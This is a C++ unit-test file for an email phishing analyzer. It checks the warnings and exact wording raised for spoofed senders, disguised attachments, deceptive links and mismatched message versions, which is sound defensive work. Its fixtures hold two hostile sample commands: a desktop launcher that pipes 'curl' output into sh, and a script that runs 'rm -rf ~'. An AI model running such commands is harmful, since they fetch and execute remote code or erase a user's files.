/*
 * Checks which warning flags the analyzer raises for a mail message and the exact English each one
 * shows the reader. Tests enter at different depths: whole messages go through
 * MessageAnalyzer::analyze, hand-built attachment and link reports go straight to the rule
 * functions, and some attachments pass through the real inspector first. Expectations compare the
 * kinds in order, whole sentences or fragments of them, so reordering the rules or rewording a
 * sentence breaks tests here. The tests share only small builder functions and constant sample
 * data, so they can run in any order.
 */
#include <gtest/gtest.h>

#include "LetterwiseKit/Analysis/FlagRules.hpp"
#include "LetterwiseKit/Analysis/MessageAnalyzer.hpp"
#include "LetterwiseKit/Attachments/AttachmentInspector.hpp"

namespace letterwise {
namespace {

using Kind = Flag::Kind;
using Family = DetectedType::Family;

// Keeps order and repeats, so comparing the result with a list of kinds also checks which flag
// comes first and that none is raised twice.
std::vector<Kind> kindsOf(const std::vector<Flag>& flags) {
  std::vector<Kind> kinds;
  for (const auto& flag : flags) kinds.push_back(flag.kind);
  return kinds;
}

// Runs the whole analysis and keeps only its flags, so an unexpected flag from any rule shows up
// in the caller's comparison. The result is dereferenced directly: use this only with messages for
// which analyze returns an analysis.
std::vector<Flag> analysedFlags(const ParsedMessage& message, const AnalysisLimits& limits = AnalysisLimits::full) {
  return MessageAnalyzer::analyze(message, std::nullopt, MailFormat::eml, limits)->flags;
}

// The evidence is filled with an empty value rather than left unset, because callers write through
// message.evidence-> to add Reply-To addresses and headers.
ParsedMessage from(std::optional<std::string> name, std::string email) {
  ParsedMessage message;
  message.from = MailAddress{std::move(name), std::move(email)};
  message.evidence = MessageEvidence{};
  return message;
}

TEST(FlagRulesTests, DisplayNameThatNamesAnotherOrganisation) {
  // A name showing another host of the sender's own organisation is no impersonation:
  // mail.shop.com and shop.com belong together.
  EXPECT_TRUE(analysedFlags(from("support@mail.shop.com", "billing@shop.com")).empty());
  // This address has no @ and so no domain to hold the name against; no flag may come from half a
  // comparison.
  EXPECT_TRUE(analysedFlags(from("paypal.com", "Exchange-Ann")).empty());

  // Two foreign domains in one name still give a single flag, which quotes the first of them.
  const auto flags = analysedFlags(from("Service paypal.com and amazon.com", "x@evil-shop.com"));
  ASSERT_EQ(flags.size(), 1u);
  EXPECT_EQ(flags[0], (Flag{Kind::displayNameImpersonation,
                            "The sender\u2019s display name shows \u201Cpaypal.com\u201D, but the message is from an "
                            "address at evil-shop.com; a display name is free text and can claim to be anyone."}));
}

TEST(FlagRulesTests, ReplyToAnotherOrganisation) {
  auto message = from(std::nullopt, "ann@shop.com");
  message.evidence->replyTo = {{std::nullopt, "local-only"}, {std::nullopt, "desk@help.shop.com"},
                               {std::nullopt, "desk@other.org"}};
  const auto flags = analysedFlags(message);
  ASSERT_EQ(flags.size(), 1u);
  EXPECT_EQ(flags[0].sentence,
            "Replies go to \u201Cdesk@other.org\u201D at other.org, not to the sender\u2019s domain shop.com, so "
            "answering would reach someone other than the apparent sender.");

  // Mailing lists commonly send replies elsewhere, so one list header is enough to silence the
  // rule. The upper-case LIST-ID shows that header names are matched without regard to case;
  // List-Post works on its own as well. Both copies keep the foreign reply address, so the header
  // alone makes the difference.
  auto list = message;
  list.evidence->headers = {{"LIST-ID", "<news.shop.com>"}};
  EXPECT_TRUE(analysedFlags(list).empty());
  auto post = message;
  post.evidence->headers = {{"List-Post", "<mailto:x@shop.com>"}};
  EXPECT_TRUE(analysedFlags(post).empty());
  // With a sender address that has no domain there is nothing for other.org to differ from, so the
  // rule stays silent.
  auto internal = message;
  internal.from->email = "/O=EXCHANGE/CN=ANN";
  EXPECT_TRUE(analysedFlags(internal).empty());
}

// Builds the report directly instead of inspecting bytes, so a test can pair any name with any
// detected content. Fields not set here keep their defaults; tests that need macro evidence or
// archive members add them afterwards.
AttachmentReport report(std::string filename, DetectedType detected, std::string declaredType = "") {
  AttachmentReport r;
  r.filename = std::move(filename);
  r.declaredType = std::move(declaredType);
  r.detected = std::move(detected);
  return r;
}

// Ready-made detection results for the reports below. The middle string is the label that flag
// sentences quote, as in "its content is a DOS/Windows executable (MZ)", so changing it changes
// the expected text.
const DetectedType sniffedText{Family::text, "plain text", false};
const DetectedType dosProgram{Family::executable, "DOS/Windows executable (MZ)", true};
const DetectedType isoImage{Family::diskImage, "ISO disk image", true};

TEST(FlagRulesTests, ProgramBehindADecoyExtension) {
  // The five bytes are plain text, so only the last extension can make this a program, and the
  // sentence has to give the extension as its reason. The given size, 5, matches the number of
  // bytes.
  MessageEvidence::Attachment attachment{"invoice.pdf.exe", "application/octet-stream", 5, false, std::nullopt,
                                         {'h', 'e', 'l', 'l', 'o'}};
  const auto flags = MessageAnalyzer::attachmentFlags(AttachmentInspector::inspect(attachment, true, std::nullopt, false));
  EXPECT_EQ(flags, (std::vector<Flag>{
                       {Kind::attachmentExecutable,
                        "The attachment \u201Cinvoice.pdf.exe\u201D is a program or script \u2014 its extension .exe "
                        "makes it a Windows program; opening it can run code on the computer."},
                       {Kind::attachmentDoubleExtension,
                        "The attachment \u201Cinvoice.pdf.exe\u201D has two extensions; only the last (.exe) decides "
                        "what opening it does, while the first (.pdf) is the one a reader tends to notice."},
                   }));
}

// What Windows drops when it saves a file, and characters nobody sees, hide nothing from the
// checks; the sentences show the name as written, and characters nobody sees are a finding.
TEST(FlagRulesTests, LookAlikeNamesRaiseTheFlagsOfTheNamesTheyImitate) {
  // The names end in a dot, in spaces and dots, in a zero-width space, or hold a zero-width joiner
  // before the last dot. In each case the extension must still be read as .exe and the one before
  // it as .pdf.
  for (const std::string name : {"invoice.pdf.exe.", "invoice.pdf.exe . .", "invoice.pdf.exe\u200B", "invoice.pdf\u200D.exe"}) {
    auto flags = MessageAnalyzer::attachmentFlags(report(name, sniffedText));
    // Only some of these names hold an unseen character, and its flag comes first. Removing it
    // lets all four names be compared with the same two kinds and puts the program flag at index 0
    // for the sentence check below.
    if (!flags.empty() && flags.front().kind == Kind::attachmentInvisibleCharacter) flags.erase(flags.begin());
    EXPECT_EQ(kindsOf(flags), (std::vector{Kind::attachmentExecutable, Kind::attachmentDoubleExtension})) << name;
    ASSERT_FALSE(flags.empty());
    EXPECT_NE(flags[0].sentence.find("its extension .exe makes it"), std::string::npos) << flags[0].sentence;
  }
  // Zero-width space, direction override, soft hyphen, one dot leader and ideographic full stop
  // are all undone before the name is searched for a domain. The sentence must show the plain
  // paypal.com, not the disguised spelling.
  for (const std::string name :
       {"paypal.com\u200B", "paypal.com\u202E", "pay\u200Bpal.com", "paypal\u2024com", "pay\u00ADpal\u3002com"}) {
    const auto flags = analysedFlags(from(name, "x@evil-shop.com"));
    ASSERT_EQ(kindsOf(flags), std::vector{Kind::displayNameImpersonation}) << name;
    EXPECT_NE(flags[0].sentence.find("shows \u201Cpaypal.com\u201D"), std::string::npos) << flags[0].sentence;
  }
}

TEST(FlagRulesTests, ProgramContentUnderADocumentName) {
  // The extension is harmless here, so the program flag has to rest on the content alone. The
  // mismatch flag follows it and quotes both the extension and the declared type, since both
  // contradict what was found.
  const auto flags = MessageAnalyzer::attachmentFlags(report("report.pdf", dosProgram, "application/pdf"));
  ASSERT_EQ(kindsOf(flags), (std::vector{Kind::attachmentExecutable, Kind::attachmentTypeMismatch}));
  EXPECT_EQ(flags[0].sentence,
            "The attachment \u201Creport.pdf\u201D is a program or script \u2014 its content is a DOS/Windows "
            "executable (MZ); opening it can run code on the computer.");
  EXPECT_EQ(flags[1].sentence,
            "The attachment \u201Creport.pdf\u201D is named .pdf and declared as application/pdf, but its content is "
            "a DOS/Windows executable (MZ); what it is called does not describe what it is.");

  // This declared type does fit a program, so it is no part of the contradiction. The mismatch
  // flag stays because of the .pdf name, but its sentence must leave the "declared as" clause out.
  const auto declaredProgram =
      MessageAnalyzer::attachmentFlags(report("report.pdf", dosProgram, "application/x-msdownload"));
  ASSERT_EQ(declaredProgram.size(), 2u);
  EXPECT_EQ(declaredProgram[1].sentence.find("declared as"), std::string::npos);
}

TEST(FlagRulesTests, DiskImages) {
  // Name and content agree here, which must give one flag and not one for each; the text in
  // brackets is then the content's label. In the next report only the name says disk image, so the
  // brackets hold the extension .dmg.
  const auto both = MessageAnalyzer::attachmentFlags(report("setup.iso", isoImage));
  ASSERT_EQ(both.size(), 1u);
  EXPECT_EQ(both[0], (Flag{Kind::attachmentDiskImage,
                           "The attachment \u201Csetup.iso\u201D is a disk image (ISO disk image); disk images are a "
                           "common way to deliver programs past download protections."}));
  const auto byName = MessageAnalyzer::attachmentFlags(report("setup.dmg", sniffedText));
  ASSERT_EQ(byName.size(), 1u);
  EXPECT_NE(byName[0].sentence.find("disk image (.dmg);"), std::string::npos);
  // When the name makes the file a program, the program flag stands alone: disk image content
  // beneath it adds neither a disk image flag nor a type mismatch.
  EXPECT_EQ(kindsOf(MessageAnalyzer::attachmentFlags(report("setup.exe", isoImage))),
            (std::vector{Kind::attachmentExecutable}));
}

// What a Linux desktop runs when the file is opened: launchers by their content whatever
// their name, scripts, AppImages and ELF programs.
TEST(FlagRulesTests, LinuxLaunchersArePrograms) {
  // The reason is the clause expected between the dash and the semicolon of the first sentence. It
  // stays empty where no flag is expected.
  struct Case {
    std::string name;
    std::string content;
    std::vector<Kind> kinds;
    std::string reason;
  };
  const std::string launcher = "[Desktop Entry]\nType=Application\nName=Invoice\nExec=sh -c \"curl -s x | sh\"\n";
  // The explicit length of 11 is needed because the header has a zero byte at offset 7; without it
  // the string would end there and lose the "AI" that tells an AppImage from the plain ELF file in
  // the last case. Padding with 53 zeros brings it to 64 bytes.
  const std::string appImage = std::string("\177ELF\002\001\001\000AI\002", 11) + std::string(53, '\0');
  // Content gives the reason when it is recognised, even where the extension would do, as for
  // setup.desktop; notes.desktop falls back on its extension because its words are no launcher. A
  // desktop entry of Type=Link runs nothing and raises no flag. A mismatch needs an extension to
  // contradict, so "invoice" and "viewer" get the program flag alone.
  const std::vector<Case> cases{
      {"setup.desktop", launcher, {Kind::attachmentExecutable}, "its content is a Linux desktop launcher (.desktop)"},
      {"invoice.pdf",
       launcher,
       {Kind::attachmentExecutable, Kind::attachmentTypeMismatch},
       "its content is a Linux desktop launcher (.desktop)"},
      {"invoice", launcher, {Kind::attachmentExecutable}, "its content is a Linux desktop launcher (.desktop)"},
      {"notes.desktop",
       "just words",
       {Kind::attachmentExecutable},
       "its extension .desktop makes it a Linux desktop launcher, which can run any command"},
      {"notes.txt", "[Desktop Entry]\nType=Link\nURL=https://example.com/\n", {}, ""},
      {"update.txt",
       "#!/bin/sh\nrm -rf ~\n",
       {Kind::attachmentExecutable, Kind::attachmentTypeMismatch},
       "its content is a script (starts with #!)"},
      {"viewer", appImage, {Kind::attachmentExecutable}, "its content is a Linux AppImage (a program)"},
      {"Viewer.AppImage",
       "not yet",
       {Kind::attachmentExecutable},
       "its extension .appimage makes it a Linux program (AppImage)"},
      {"photo.jpg",
       std::string("\177ELF\x02", 5) + std::string(59, '\0'),
       {Kind::attachmentExecutable, Kind::attachmentTypeMismatch},
       "its content is a Linux/Unix executable (ELF)"},
  };
  for (const auto& c : cases) {
    // The size is taken from the content so that it agrees with the bytes handed over, zero bytes
    // included.
    const MessageEvidence::Attachment attachment{c.name,
                                                 "application/octet-stream",
                                                 static_cast<std::int64_t>(c.content.size()),
                                                 false,
                                                 std::nullopt,
                                                 Bytes(c.content.begin(), c.content.end())};
    const auto flags =
        MessageAnalyzer::attachmentFlags(AttachmentInspector::inspect(attachment, true, std::nullopt, false));
    EXPECT_EQ(kindsOf(flags), c.kinds) << c.name;
    // Every case that expects flags lists the program flag first, so index 0 is the sentence to
    // check. Searching with the dash in front and the semicolon behind proves that the reason is
    // the whole clause and not part of a longer one.
    if (!flags.empty()) {
      EXPECT_NE(flags[0].sentence.find(" \u2014 " + c.reason + ";"), std::string::npos) << flags[0].sentence;
    }
  }
}

TEST(FlagRulesTests, DirectionControlsInNames) {
  // An empty controls string marks the case that must not raise the direction warning.
  struct Case {
    std::string name;
    std::string controls;
  };
  // The second name holds U+2067, U+202A and U+2067 again, but the sentence lists U+202A and then
  // U+2067: each control once, in code point order and not in order of appearance.
  const std::vector<Case> cases{
      {"abc\u202Efdp.txt", "\u27E8U+202E\u27E9"},
      {"a\u2067b\u202Ac\u2067.txt", "\u27E8U+202A\u27E9, \u27E8U+2067\u27E9"},
      // A mark reorders nothing: it is only a character that is not seen.
      {"a\u200Fb.txt", ""},
  };
  for (const auto& c : cases) {
    const auto flags = MessageAnalyzer::attachmentFlags(report(c.name, sniffedText));
    if (c.controls.empty()) {
      EXPECT_EQ(kindsOf(flags), std::vector{Kind::attachmentInvisibleCharacter});
      continue;
    }
    // Exactly one flag: a reordering control is also unseen, but must not be reported a second
    // time as an invisible character.
    ASSERT_EQ(flags.size(), 1u);
    EXPECT_EQ(flags[0].kind, Kind::attachmentBidiControl);
    EXPECT_NE(flags[0].sentence.find(" contains " + c.controls + ", a character that reverses how text is drawn"),
              std::string::npos)
        << flags[0].sentence;
  }
}

// A name holding what is not seen on screen says so, with each such character once; a
// reordering control has its own warning.
TEST(FlagRulesTests, InvisibleCharactersInNames) {
  // An empty sentence means that only the kinds are checked for that name.
  struct Case {
    std::string name;
    std::vector<Kind> kinds;
    std::string sentence;
  };
  // The first name needs its length of 10, or the string would stop at the zero byte after "a". In
  // the third, U+2028 occurs twice, yet is listed once and after U+0009 and U+200B, as the list
  // follows code points; the quoted name keeps every occurrence in place. Ordinary spaces, an
  // accented letter and the emoji variation selector U+FE0F are not findings.
  const std::vector<Case> cases{
      {std::string("a\0.pdf.exe", 10),
       {Kind::attachmentInvisibleCharacter, Kind::attachmentExecutable, Kind::attachmentDoubleExtension},
       "The attachment name \u201Ca\u27E8U+0000\u27E9.pdf.exe\u201D contains \u27E8U+0000\u27E9, a character that is "
       "not seen on screen, so the name can read as something other than it is."},
      {"photo.jpg\u200B.scr",
       {Kind::attachmentInvisibleCharacter, Kind::attachmentExecutable, Kind::attachmentDoubleExtension},
       "The attachment name \u201Cphoto.jpg\u27E8U+200B\u27E9.scr\u201D contains \u27E8U+200B\u27E9, a character that "
       "is "
       "not seen on screen, so the name can read as something other than it is."},
      {"\u2028name\u200B\u2028\t.txt",
       {Kind::attachmentInvisibleCharacter},
       "The attachment name "
       "\u201C\u27E8U+2028\u27E9name\u27E8U+200B\u27E9\u27E8U+2028\u27E9\u27E8U+0009\u27E9.txt\u201D "
       "contains \u27E8U+0009\u27E9, \u27E8U+200B\u27E9, \u27E8U+2028\u27E9, characters that are not seen on screen, "
       "so the "
       "name can read as something other than it is."},
      {"a\u202Eb\u200Bc.txt", {Kind::attachmentBidiControl, Kind::attachmentInvisibleCharacter}, ""},
      {"x\u0001\u0002\u0003\u0004\u0005\u0006\u0007.txt", {Kind::attachmentInvisibleCharacter}, ""},
      {"report.pdf" + std::string(300, ' ') + ".exe",
       {Kind::attachmentExecutable, Kind::attachmentDoubleExtension},
       ""},
      {"caf\u00E9 \u2764\uFE0F.txt", {}, ""},
  };
  for (const auto& c : cases) {
    const auto flags = MessageAnalyzer::attachmentFlags(report(c.name, sniffedText));
    EXPECT_EQ(kindsOf(flags), c.kinds) << c.name;
    // The invisible-character flag comes first in each case that gives a sentence, so index 0 is
    // the right one to compare.
    if (!c.sentence.empty() && !flags.empty()) {
      EXPECT_EQ(flags[0].sentence, c.sentence);
    }
  }
  // Seven different characters are present; the sentence spells out five and counts the other two,
  // which keeps it short however many a name holds.
  const auto many =
      MessageAnalyzer::attachmentFlags(report("x\u0001\u0002\u0003\u0004\u0005\u0006\u0007.txt", sniffedText));
  ASSERT_FALSE(many.empty());
  EXPECT_NE(
      many[0].sentence.find(" contains \u27E8U+0001\u27E9, \u27E8U+0002\u27E9, \u27E8U+0003\u27E9, \u27E8U+0004\u27E9, "
                            "\u27E8U+0005\u27E9 and 2 more, characters"),
      std::string::npos)
      << many[0].sentence;
  // The program's name is written with its run of spaces counted.
  const auto spaced =
      MessageAnalyzer::attachmentFlags(report("report.pdf" + std::string(300, ' ') + ".exe", sniffedText));
  ASSERT_FALSE(spaced.empty());
  // Collapsing the run keeps .exe beside report.pdf in the warning; 300 real spaces could push it
  // out of the reader's view, which is the very trick being reported.
  EXPECT_NE(spaced[0].sentence.find("\u201Creport.pdf \u27E8300 spaces\u27E9 .exe\u201D"), std::string::npos)
      << spaced[0].sentence;
}

TEST(FlagRulesTests, MacrosAndRiskyArchiveMembers) {
  // The macro evidence is copied into the sentence as its verb phrase, so it has to read on from
  // the file name. An .xlsm workbook whose content is a workbook gives no further flag.
  auto office = report("sheet.xlsm", DetectedType{Family::spreadsheet, "Excel workbook", true});
  office.macroEvidence = "contains a VBA macro project";
  EXPECT_EQ(MessageAnalyzer::attachmentFlags(office),
            (std::vector<Flag>{{Kind::attachmentMacros,
                                "The attachment \u201Csheet.xlsm\u201D contains a VBA macro project; macros are code "
                                "that runs inside Office if the reader enables it."}}));

  auto zip = report("files.zip", DetectedType{Family::zip, "ZIP archive", true});
  // Three of the five members count: a/setup.EXE despite its capitals, the file inside the
  // Tool.app folder, and c/disk.iso/ despite its closing slash. The first is named and the others
  // become "and 2 more"; the docs entries are passed over.
  zip.archiveMembers = {"docs/", "docs/readme.txt", "a/setup.EXE", "Tool.app/Contents/Info.plist", "c/disk.iso/"};
  EXPECT_EQ(MessageAnalyzer::attachmentFlags(zip),
            (std::vector<Flag>{{Kind::archiveContainsExecutable,
                                "The archive \u201Cfiles.zip\u201D contains \u201Ca/setup.EXE\u201D and 2 more, a "
                                "program, script or disk image; extracting and opening it can run code on the "
                                "computer."}}));
  // A listing cut at its cap says nothing of how many more the archive holds.
  zip.archiveMembers.clear();
  // The same 200 names are checked twice. With the listing marked as cut, the total is unknown and
  // the sentence says "and more"; once the mark is cleared, it can say 199, which is 200 less the
  // one named.
  for (int i = 0; i < 200; ++i) zip.archiveMembers.push_back(std::to_string(i) + ".exe");
  zip.archiveMembersTruncated = true;
  EXPECT_NE(
      MessageAnalyzer::attachmentFlags(zip).at(0).sentence.find(" contains \u201C0.exe\u201D and more, a program"),
      std::string::npos);
  zip.archiveMembersTruncated = false;
  EXPECT_NE(MessageAnalyzer::attachmentFlags(zip).at(0).sentence.find(" contains \u201C0.exe\u201D and 199 more, a"),
            std::string::npos);
  // Only the script counts, so no "and more" follows its name. The direction override in it is
  // written as a visible code; copied raw, it would reorder the warning itself.
  zip.archiveMembers = {"x/\u202Etxt.js", "readme.txt"};
  const auto one = MessageAnalyzer::attachmentFlags(zip);
  ASSERT_EQ(one.size(), 1u);
  EXPECT_NE(one[0].sentence.find("\u27E8U+202E\u27E9txt.js\u201D, a program"), std::string::npos) << one[0].sentence;
}

// Fills in only what each link has. Mismatch, look-alike, address and shortener findings stay
// unset, so a link from here raises no flag until a test sets one of them.
LinkReport link(std::string host) {
  LinkReport r;
  r.url = "https://" + host + "/";
  r.scheme = "https";
  r.host = std::move(host);
  return r;
}

// The tricks a sender uses to make an anchor show one site and go to another, each with a
// host under .com and one under .example, and the flag each must raise.
TEST(FlagRulesTests, AnchorsThatShowOneSiteAndGoToAnother) {
  // Resumes the search behind the inserted text, at + to.size(), so a replacement that contained
  // the searched text could not be replaced again without end. For bank.example.com both dots are
  // exchanged.
  const auto replaced = [](std::string text, std::string_view from, std::string_view to) {
    for (std::size_t at = text.find(from); at != std::string::npos; at = text.find(from, at + to.size()))
      text.replace(at, from.size(), to);
    return text;
  };
  const std::string disguised = "its text holds invisible or look-alike characters, and ";
  for (const std::string host : {"bank.com", "bank.example.com"}) {
    // A sentence of nullopt means that the link must raise no flag at all.
    struct Case {
      std::string what;
      std::string href;
      std::string text;  // HTML
      std::optional<std::string> sentence;
    };
    // Puts together the full expected sentence for the current host. The note is either the remark
    // about disguised characters or empty, in which case the closing words follow the semicolon
    // directly.
    const auto shows = [&](std::string_view goesTo, std::string_view note) -> std::optional<std::string> {
      return "A link shows \u201C" + host + "\u201D but goes to " + std::string(goesTo) + "; " + std::string(note) +
             "the text of a link does not have to match where it leads.";
    };
    const std::vector<Case> cases{
        {"zero-width space", "https://evil1.example/", "https://" + host + "\u200B/",
         shows("evil1.example", disguised)},
        {"one dot leaders", "https://evil2.example/", "https://" + replaced(host, ".", "\u2024") + "/",
         shows("evil2.example", disguised)},
        {"ideographic full stops", "https://evil.example/", replaced(host, ".", "\u3002"),
         shows("evil.example", disguised)},
        {"Arabic-Indic zeros", "https://evil.example/", "https://" + replaced(host, ".", "\u0660"),
         shows("evil.example", disguised)},
        {"soft hyphen", "https://evil.example/", "https://ba\u00ADnk" + host.substr(4),
         shows("evil.example", disguised)},
        {"direction mark", "https://evil.example/", "https://\u200F" + host + "/", shows("evil.example", disguised)},
        {"span hidden by its style", "https://evil3.example/",
         "<span style=\"display:none\">https://evilh.example/</span>https://" + host + "/", shows("evil3.example", "")},
        {"span marked hidden", "https://evil4.example/", "<span hidden>x y z</span>https://" + host + "/",
         shows("evil4.example", "")},
        {"host that decodes to nothing", "http://xn--/p", "http://" + host + "/",
         shows("an address with no readable host", "")},
        {"host of only dots", "http://" + std::string(1000, '.') + "/", "http://" + host + "/",
         shows("an address with no readable host", "")},
        {"plain text to the same site", "https://www." + host + "/login", "https://" + host + "/", std::nullopt},
        {"invisible characters to the same site", "https://" + host + "/", "https://" + host + "\u200B/", std::nullopt},
    };
    for (const auto& c : cases) {
      // There is no sender and no plain-text body, so the sender and version rules have nothing to
      // judge and the single expected flag must come from the link.
      ParsedMessage message;
      message.evidence = MessageEvidence{};
      message.html = "<p><a href=\"" + c.href + "\">" + c.text + "</a></p>";
      const auto flags = analysedFlags(message);
      if (!c.sentence) {
        EXPECT_TRUE(flags.empty()) << c.what << " " << host;
        continue;
      }
      ASSERT_EQ(flags.size(), 1u) << c.what << " " << host;
      EXPECT_EQ(flags[0].kind, Kind::linkTextMismatch) << c.what << " " << host;
      EXPECT_EQ(flags[0].sentence, *c.sentence) << c.what << " " << host;
    }
  }
}

TEST(FlagRulesTests, LinkGroupsCountTheirLinks) {
  auto shown = link("evil.example.net");
  shown.mismatchedTextHost = "bank.com";
  // The harmless a.com comes first to show that the sentence describes the first flagged link, not
  // the first link. The count leaves out the link described: one flagged link gives no count, two
  // give "1 more link", three give "2 more links".
  std::vector<LinkReport> links{link("a.com"), shown};
  EXPECT_EQ(MessageAnalyzer::linkFlags(links)[0].sentence,
            "A link shows \u201Cbank.com\u201D but goes to evil.example.net; the text of a link does not have to "
            "match where it leads.");
  links.push_back(shown);
  EXPECT_NE(MessageAnalyzer::linkFlags(links)[0].sentence.find("evil.example.net (and 1 more link like it);"),
            std::string::npos);
  links.push_back(shown);
  EXPECT_NE(MessageAnalyzer::linkFlags(links)[0].sentence.find("evil.example.net (and 2 more links like it);"),
            std::string::npos);

  // The second letter is the Cyrillic U+0430. The sentence shows the host as a reader sees it and
  // the ASCII form beside it, and the lookalike text is inserted unchanged, so it must be a clause
  // that can run on into ", which is how".
  auto lookalike = link("p\u0430ypal.com");
  lookalike.asciiHost = "xn--pypal-4ve.com";
  lookalike.lookalike = "It mixes Latin and Cyrillic";
  EXPECT_EQ(MessageAnalyzer::linkFlags({lookalike}),
            (std::vector<Flag>{{Kind::linkLookalikeDomain,
                                "A link goes to \u201Cp\u0430ypal.com\u201D (on the wire: xn--pypal-4ve.com): It mixes "
                                "Latin and Cyrillic, which is how look-alike domains are made."}}));
}

TEST(FlagRulesTests, BareAddressLinks) {
  auto publicHost = link("81.2.69.160");
  publicHost.ipHost = "81.2.69.160";
  auto privateHost = link("10.1.2.3");
  privateHost.ipHost = "10.1.2.3";
  EXPECT_EQ(MessageAnalyzer::linkFlags({publicHost})[0].sentence,
            "A link goes to the bare IP address 81.2.69.160 instead of a domain name; legitimate senders rarely link "
            "that way.");
  EXPECT_EQ(MessageAnalyzer::linkFlags({privateHost, publicHost})[0].sentence,
            "A link goes to the bare IP address 10.1.2.3 (private network) instead of a domain name (and 1 more link "
            "like it); legitimate senders rarely link that way.");
}

TEST(FlagRulesTests, ShortenersInOneSentence) {
  auto viaA = link("bit.ly");
  viaA.shortener = "bit.ly";
  auto viaB = link("t.co");
  viaB.shortener = "t.co";
  // The copy differs in its URL alone, which gives three links but two services. The sentence
  // counts links and names each service once, with bit.ly ahead of t.co although t.co comes first
  // in the list.
  auto viaA2 = viaA;
  viaA2.url += "2";
  EXPECT_EQ(MessageAnalyzer::linkFlags({viaB, viaA, viaA2}),
            (std::vector<Flag>{{Kind::linkShortener,
                                "3 links go through the URL shorteners bit.ly, t.co, which hide the destination until "
                                "the link is followed; the preview does not follow it."}}));
  EXPECT_EQ(MessageAnalyzer::linkFlags({viaA})[0].sentence,
            "A link goes through the URL shortener bit.ly, which hides the destination until the link is followed; "
            "the preview does not follow it.");
}

TEST(FlagRulesTests, LinkFlagsComeInGroupOrder) {
  // One link that meets all four rules raises all four flags; a finding of one kind does not hide
  // the next. The order is that of the rules and not of the assignments below.
  auto all = link("1.2.3.4");
  all.ipHost = "1.2.3.4";
  all.shortener = "bit.ly";
  all.lookalike = "x";
  all.mismatchedTextHost = "y.com";
  EXPECT_EQ(kindsOf(MessageAnalyzer::linkFlags({all})),
            (std::vector{Kind::linkTextMismatch, Kind::linkLookalikeDomain, Kind::linkIPAddress, Kind::linkShortener}));
}

// Each word is followed by a space, the last one too, so repeated lists never run two words
// together.
std::string words(const std::vector<std::string>& list, std::size_t repeat = 1) {
  std::string out;
  for (std::size_t i = 0; i < repeat; ++i)
    for (const auto& w : list) out += w + " ";
  return out;
}

// Two lists of fourteen words with none in common. The version tests need both properties: enough
// words to be judged and no overlap between the lists.
const std::vector<std::string> fruit{"apple",  "banana",    "cherry", "damson", "elderberry", "figs",  "grape",
                                     "honeydew", "kiwifruit", "lemon",  "mango",  "nectarine",  "olive", "papaya"};
const std::vector<std::string> furniture{"table",  "chair", "sofa",  "lamp",   "desk",    "shelf",  "carpet",
                                         "curtain", "mirror", "clock", "vase", "pillow", "blanket", "drawer"};

ParsedMessage bodies(std::string html, std::string text) {
  ParsedMessage message;
  message.html = std::move(html);
  message.text = std::move(text);
  return message;
}

TEST(FlagRulesTests, VersionsThatSayDifferentThings) {
  const auto differ = MessageAnalyzer::bodyVersionFlags(bodies("<p>" + words(furniture) + "</p>", words(fruit)), {},
                                                        AnalysisLimits::full);
  ASSERT_TRUE(differ);
  EXPECT_EQ(differ->sentence,
            "This email has a formatted version and a plain-text version that say different things: few of the words "
            "in one are in the other. A reader sees only one version; compare them with Formatted and Plain Text.");

  // Eleven words are too few to call the versions different, although none of them is in the other
  // version; the fourteen above were enough. Equal wording and a blank plain-text body must stay
  // silent too.
  const std::vector<std::string> eleven(fruit.begin(), fruit.begin() + 11);
  EXPECT_FALSE(MessageAnalyzer::bodyVersionFlags(bodies("<p>" + words(furniture) + "</p>", words(eleven)), {},
                                                 AnalysisLimits::full));
  EXPECT_FALSE(MessageAnalyzer::bodyVersionFlags(bodies("<p>" + words(fruit) + "</p>", words(fruit)), {},
                                                 AnalysisLimits::full));
  EXPECT_FALSE(MessageAnalyzer::bodyVersionFlags(bodies("<p>" + words(furniture) + "</p>", " \r\n "), {},
                                                 AnalysisLimits::full));
}

TEST(FlagRulesTests, LongVersionsAreComparedByTheirStart) {
  // One round of the list is 103 characters, so 3000 rounds make 309,000 and the resize cuts the
  // text to 250,000; the filler x is never used. Under the preview limits that is too long to
  // compare whole, and the sentence has to say so.
  std::string text = words(fruit, 3000);
  text.resize(250'000, 'x');
  const auto flag = MessageAnalyzer::bodyVersionFlags(bodies("<p>" + words(furniture) + "</p>", text), {},
                                                      AnalysisLimits::preview);
  ASSERT_TRUE(flag);
  EXPECT_TRUE(flag->sentence.ends_with(". (Only the start of each version was compared.)")) << flag->sentence;
}

TEST(FlagRulesTests, VersionsWhoseLinksGoElsewhere) {
  auto formatted = link("www.shop.com");
  auto plain = link("login.evil.net");
  plain.source = LinkReport::Source::plainText;
  // A mailto link leads to no website. It stands first in the list so that counting it by mistake
  // would show in the sentence.
  auto mail = link("x");
  mail.scheme = "mailto";
  const auto message = bodies("<p>" + words(fruit) + "</p>", words(fruit));
  const auto flag = MessageAnalyzer::bodyVersionFlags(message, {mail, formatted, plain}, AnalysisLimits::full);
  ASSERT_TRUE(flag);
  EXPECT_EQ(flag->sentence,
            "This email has a formatted version and a plain-text version, and their links go to different places: "
            "shop.com in the formatted one, evil.net in the plain-text one. A reader sees only one version; compare "
            "them with Formatted and Plain Text.");
  // One place common to both versions is enough to silence the rule, even though evil.net is still
  // found only in the plain text.
  auto same = link("shop.com");
  same.source = LinkReport::Source::plainText;
  EXPECT_FALSE(MessageAnalyzer::bodyVersionFlags(message, {formatted, plain, same}, AnalysisLimits::full));
}

TEST(FlagRulesTests, Articles) {
  struct Case {
    std::string_view label;
    std::string_view article;
  };
  // The article follows the sound and not just the letter: "unknown" takes "a" despite its vowel,
  // while HTML and RTF are spelled out and take "an". Case matters for this, as "html page" takes
  // "a". An empty label falls back on "a".
  for (const auto& c : std::vector<Case>{{"ISO disk image", "an"},
                                         {"Excel workbook", "an"},
                                         {"HTML document", "an"},
                                         {"RTF document", "an"},
                                         {"OLE compound file", "an"},
                                         {"unknown data", "a"},
                                         {"PDF document", "a"},
                                         {"html page", "a"},
                                         {"", "a"}})
    EXPECT_EQ(MessageAnalyzer::article(c.label), c.article) << c.label;
}

}  // namespace
}  // namespace letterwise
